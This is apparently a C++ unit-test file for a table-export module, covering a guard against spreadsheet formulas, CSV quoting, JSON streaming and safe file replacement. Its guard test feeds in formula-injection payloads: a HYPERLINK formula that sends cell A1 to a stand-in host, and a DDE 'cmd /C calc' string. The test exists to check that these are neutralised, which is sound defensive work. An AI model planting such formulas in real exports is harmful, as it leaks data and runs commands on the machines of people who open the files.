/*
 * Tests the parts that write exported tables and reports: the guard on cells a spreadsheet would
 * take for formulas, CSV quoting, streamed JSON, and the replacing of a file on disk. The text
 * forms are compared exactly, with fixed strings or with QJsonDocument's own output. In the file
 * tests data goes to a SafeFileWriter, directly or through a stream over SafeFileStreamBuf, and
 * reaches the target only at a commit that returns an empty string; contents reads the target back
 * to show which text it holds.
 */
#include "export/safe_file.h"
#include "export/table_formats.h"

#include "support/small_file_system.h"
#include "support/temp_folder.h"

#include <gtest/gtest.h>

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>

#include <fstream>
#include <sstream>

namespace brimwold {
namespace {

using testing::SmallFileSystem;
using testing::TempFolder;

TEST(spreadsheet_text, NamesThatWouldReadAsFormulasAreGuardedNumbersNever)
{
    struct Case {
        const char* cell;
        const char* written;
    };
    // A first character of =, +, -, @, tab or carriage return gets an apostrophe before it, unless
    // the whole cell is a number: -2+3 becomes '-2+3 and a lone - becomes '-, but -1.50 stays. A
    // sign further in, as in a=b, does not count.
    for (const Case& c : {Case{"=HYPERLINK(\"http://x/?\"&A1,\"click\")", "'=HYPERLINK(\"http://x/?\"&A1,\"click\")"},
                          Case{"+cmd|' /C calc'!A0", "'+cmd|' /C calc'!A0"}, Case{"-2+3", "'-2+3"},
                          Case{"@SUM(A1)", "'@SUM(A1)"}, Case{"\tx", "'\tx"}, Case{"\rx", "'\rx"}, Case{"-", "'-"},
                          Case{"Ann", "Ann"}, Case{"a=b", "a=b"}, Case{"", ""}, Case{"-1.50", "-1.50"},
                          Case{"+1", "+1"}, Case{"-1,234.56", "-1,234.56"}, Case{"-1 234,5", "-1 234,5"}}) {
        EXPECT_EQ(spreadsheet_text(std::string_view(c.cell)), c.written) << c.cell;
        EXPECT_EQ(spreadsheet_text(QString::fromUtf8(c.cell)), QString::fromUtf8(c.written)) << c.cell;
    }
    EXPECT_EQ(spreadsheet_text(QStringLiteral("-1\u202F234")), QStringLiteral("-1\u202F234")); // French grouping
}

TEST(append_csv_cell, QuotesAsRfc4180AndGuardsTextCells)
{
    std::string line;
    // The third argument is true for the first cell of a line, which gets no comma before it. The
    // fourth marks text to be guarded, so the next call writes =1+1 unchanged.
    append_csv_cell(line, "=1+1", true, true);
    append_csv_cell(line, "=1+1", false, false);
    append_csv_cell(line, "a, \"b\"", false, true);
    // The guard comes before the quoting, so the apostrophe lands inside the quotes as the cell's
    // first character.
    append_csv_cell(line, "=a,b", false, true);
    append_csv_cell(line, "-3.5", false, true);
    EXPECT_EQ(line, "'=1+1,=1+1,\"a, \"\"b\"\"\",\"'=a,b\",-3.5");
}

// The stream lays its JSON out as QJsonDocument's indented form does, so a
// report reads the same whichever wrote it.
TEST(JsonStream, WritesWhatQJsonDocumentWrites)
{
    std::ostringstream out;
    {
        JsonStream json(out);
        // QJsonObject keeps its keys sorted while the stream writes them in the order of the
        // calls, so the keys here must stay in alphabetical order.
        json.begin_object();
        json.begin_object("a");
        json.end_object();
        json.begin_array("b");
        json.end_array();
        json.begin_array("c");
        // Items of an array have no key, which the empty first argument says.
        json.integer({}, 1);
        json.number({}, 2.5);
        json.text({}, "x\"\\\x01\x1f\x7f\b\f\n\r\t/é\xf0\x9f\x98\x80");
        json.begin_object();
        // This is -(2^53 + 1), which no double holds: passed through one it would end in 992
        // instead of 993.
        json.integer("k", -9007199254740993LL);
        json.end_object();
        json.end_array();
        json.number("d", 1e20);
        // As a double this sum is 0.30000000000000004. It and the value of "i" need 17 digits to
        // read back as the same number.
        json.number("e", 0.1 + 0.2);
        json.number("g", 100.0);
        json.null("h");
        json.number("i", 56.385000000000005);
        json.end_object();
        json.finish();
    }
    const QJsonObject expected{
        {"a", QJsonObject{}},
        {"b", QJsonArray{}},
        {"c", QJsonArray{1, 2.5, QString::fromUtf8("x\"\\\x01\x1f\x7f\b\f\n\r\t/é\xf0\x9f\x98\x80"),
                         QJsonObject{{"k", static_cast<qint64>(-9007199254740993LL)}}}},
        {"d", 1e20},
        {"e", 0.1 + 0.2},
        {"g", 100.0},
        {"h", QJsonValue::Null},
        {"i", 56.385000000000005},
    };
    EXPECT_EQ(out.str(), QJsonDocument(expected).toJson(QJsonDocument::Indented).toStdString());
}

std::string contents(const std::filesystem::path& file)
{
    QFile in(QString::fromStdString(file.string()));
    // A text no test expects, so an unreadable file cannot pass for an empty one.
    if (!in.open(QIODevice::ReadOnly)) return "(unreadable)";
    return in.readAll().toStdString();
}

TEST(SafeFileWriter, ReplacesTheFileOnlyWhenEverythingWasWritten)
{
    const TempFolder folder;
    const std::filesystem::path file = folder.write("out.csv", "old");
    {
        SafeFileWriter writer(QString::fromStdString(file.string()));
        ASSERT_TRUE(writer.write("new "));
        ASSERT_TRUE(writer.write("text"));
        EXPECT_EQ(contents(file), "old"); // not yet
        EXPECT_EQ(writer.commit(), QString());
    }
    EXPECT_EQ(contents(file), "new text");
    {
        // Destroyed without a commit, the writer drops its text and the target keeps what the last
        // commit put there.
        SafeFileWriter abandoned(QString::fromStdString(file.string()));
        abandoned.write("half");
    }
    EXPECT_EQ(contents(file), "new text");
    SafeFileWriter nowhere(QString::fromStdString((folder.path() / "missing" / "out.csv").string()));
    EXPECT_FALSE(nowhere.write("x"));
    // The failed write is reported again here, so a caller that looks only at the commit still
    // learns of it.
    EXPECT_FALSE(nowhere.commit().isEmpty());
}

// A full disk: every size of write, the last few bytes too, fails with the
// system's reason and leaves the old file as it was.
TEST(SafeFileWriter, AFullDiskLeavesTheOldFile)
{
    const SmallFileSystem disk(64);
    if (!disk.mounted()) GTEST_SKIP() << "a small file system is mounted only when the tests run as root";
    const std::filesystem::path file = disk.path() / "users.csv";
    std::ofstream(file) << "old rows";
    for (const std::size_t bytes : {std::size_t{100} * 1024, std::size_t{70} * 1024, std::size_t{60} * 1024 + 100}) {
        SafeFileWriter writer(QString::fromStdString(file.string()));
        {
            // The stream's own state is not looked at: a failure inside the buffer has to reach
            // the writer and come out of commit.
            SafeFileStreamBuf buffer(writer);
            std::ostream out(&buffer);
            out << std::string(bytes, 'x');
            out.flush();
        }
        const QString failure = writer.commit();
        EXPECT_FALSE(failure.isEmpty()) << bytes;
        EXPECT_TRUE(failure.contains(QStringLiteral("space"), Qt::CaseInsensitive)) << failure.toStdString();
        EXPECT_EQ(contents(file), "old rows") << bytes;
    }
    // Small writes, which the file buffers: the disk fills at the last
    // flush, when the file is to replace the old one.
    {
        SafeFileWriter writer(QString::fromStdString(file.string()));
        // The results are ignored because a buffered write can succeed before the disk is found to
        // be full.
        for (int i = 0; i < 62; ++i) writer.write(std::string(1024, 'y'));
        EXPECT_FALSE(writer.commit().isEmpty());
        EXPECT_EQ(contents(file), "old rows");
    }
    // Nothing of the failed writes is left to fill the disk.
    std::size_t files = 0;
    // The one entry is users.csv. Every writer above is gone by now, so a working file left by one
    // of them would raise the count.
    for ([[maybe_unused]] const auto& entry : std::filesystem::directory_iterator(disk.path())) ++files;
    EXPECT_EQ(files, 1U);
}

} // namespace
} // namespace brimwold
